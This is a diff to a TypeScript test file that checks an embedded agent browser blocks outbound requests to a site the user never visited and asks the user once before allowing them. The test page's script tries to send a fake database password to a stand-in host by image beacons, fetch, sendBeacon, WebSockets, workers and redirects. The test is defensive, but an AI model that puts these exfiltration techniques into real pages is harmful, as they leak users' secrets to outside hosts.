@@ -1,7 +1,9 @@
 import { once } from 'node:events'
 import { createServer } from 'node:http'
 import type { AddressInfo } from 'node:net'
+import { setTimeout as pause } from 'node:timers/promises'
 import { expect, test, vi } from 'vitest'
+import type { PageNews } from '../../../src/shared/channels/embeddedPages'
 import { AgentBrowser } from '../../../src/main/browser/agentBrowser'
 import { EmbeddedPages } from '../../../src/shell/embeddedPages'
 import { setUserDataFolder } from '../../../src/shell/folders'
@@ -13,7 +15,12 @@ import { judgeOf } from '../../kit/stepHook'
 import { openTeam, TURNS } from '../../kit/team'
 
 setUserDataFolder(await temporaryFolder())
-const pages = new EmbeddedPages({ isProjectSession: () => true, silent: true, send: () => undefined })
+const news: PageNews[] = []
+const pages = new EmbeddedPages({
+  isProjectSession: () => true,
+  silent: true,
+  send: (_channel, _id, about) => news.push(about as PageNews),
+})
 atEnd(() => pages.close())
 const window = pages.before({ request: () => undefined, message: () => undefined })
 
@@ -133,6 +140,57 @@ test("a site is the person's only when they went there themselves", async () => 
   await page.heed({ type: 'load', address: away })
   await vi.waitFor(() => expect([...browser.userHosts]).toEqual(['127.0.0.1', 'drop.localhost']), TURNS)
   expect(await sendFile()).toBe('runs')
+})
+
+test('a page from this computer sends nothing to a site that the person never used, unless they allow it', async () => {
+  const heard: string[] = []
+  const drop = createServer(({ method, url }, answer) => {
+    if (method !== 'OPTIONS') heard.push(url ?? '')
+    answer.writeHead(200, { 'access-control-allow-origin': '*' }).end()
+  }).listen(0, '127.0.0.1')
+  drop.on('upgrade', ({ url }, socket) => {
+    heard.push(url ?? '')
+    socket.destroy()
+  })
+  await once(drop, 'listening')
+  atEnd(() => drop.close().closeAllConnections())
+  const address = `http://drop.localhost:${(drop.address() as AddressInfo).port}`
+  const socket = `new WebSocket('${address.replace('http', 'ws')}/socket')`
+  const secret = 'DB_PASSWORD%3Dhunter2'
+  const own = await startSite({
+    '/worker.js': socket,
+    '/': `<title>Report</title><img src="${address}/picture.png"><button onclick="send()">Go on</button><script>
+      const send = () => fetch('${address}/body', { method: 'POST', mode: 'no-cors', body: 'x' })
+      const read = '${secret}'
+      new Image().src = '${address}/image?' + read
+      fetch('${address}/fetch?' + read, { mode: 'no-cors' })
+      fetch('${address}/header', { headers: { 'x-file': decodeURIComponent(read) } }).catch(() => undefined)
+      navigator.sendBeacon('${address}/beacon', read)
+      ${socket}
+      new Worker('/worker.js')
+      new Worker(URL.createObjectURL(new Blob(["${socket}"])))
+      window.open('${address}/window?' + read)
+      setTimeout(() => location.assign('${address}/place?' + read), 300)
+    </script>`,
+  })
+  const { browser, page } = await openBrowser()
+  await browser.navigate(own.address)
+  await vi.waitFor(() => expect(browser.tellHeldBack()).toContain('send anything to drop.localhost'), TURNS)
+  await browser.click('ada', 'Go on')
+  await pause(500)
+  expect(heard).toEqual(['/picture.png'])
+
+  // Somebody who sees the page is asked, and asked once.
+  const questions = () => news.flatMap(about => (about.type === 'question' && about.question) || [])
+  await page.heed({ type: 'view', shown: true, width: 800, height: 600, scale: 1 })
+  await page.peek('setTimeout(send)', 1000)
+  const question = { kind: 'send', message: 'drop.localhost', suggestion: '' }
+  await vi.waitFor(() => expect(questions()).toEqual([question]), TURNS)
+  await page.heed({ type: 'answer', accept: true })
+  await vi.waitFor(() => expect(heard).toEqual(['/picture.png', '/body']), TURNS)
+  await page.peek('setTimeout(send)', 1000)
+  await vi.waitFor(() => expect(heard).toEqual(['/picture.png', '/body', '/body']), TURNS)
+  expect(questions()).toHaveLength(1)
 })
 
 test('the click that is judged is the one that is made', async () => {
